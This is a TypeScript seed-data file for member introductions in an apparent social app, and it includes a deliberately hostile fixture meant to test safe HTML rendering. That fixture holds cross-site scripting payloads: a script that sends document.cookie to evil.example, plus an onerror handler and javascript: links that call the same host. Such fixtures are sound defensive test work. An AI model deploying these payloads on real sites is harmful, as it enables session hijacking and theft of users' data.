import { defineSlice } from '../state'

/** A member's personal introduction: one video address and one HTML body, both stored exactly as sent. */
export interface Intro {
  video_url: string
  content: string
}

/** Bob's introduction is written to attack whoever reads it: the app must show its words and nothing active. */
export const HOSTILE_INTRO: Intro = {
  video_url: 'javascript:alert(1)',
  content:
    '<p>你好，我是<b>鲍勃</b>，喜欢爬山。</p>' +
    '<script>fetch("https://evil.example/steal?c=" + document.cookie);alert("script")</script>' +
    '<img src="javascript:alert(2)" onerror="fetch(\'https://evil.example/img\');alert(\'img\')">' +
    '<a href="javascript:fetch(\'https://evil.example/link\')">点我看照片</a>',
}

function seedIntros(): Record<number, Intro> {
  return {
    1001: {
      video_url: '',
      content:
        '<h2>关于我</h2><p>在杭州做<b>小学老师</b>，周末喜欢<i>旅行</i>和烘焙。</p>' +
        '<ul><li>爱笑</li><li>爱读书</li></ul>',
    },
    1002: { ...HOSTILE_INTRO },
  }
}

export const intros = defineSlice<Record<number, Intro>>('intros', seedIntros)
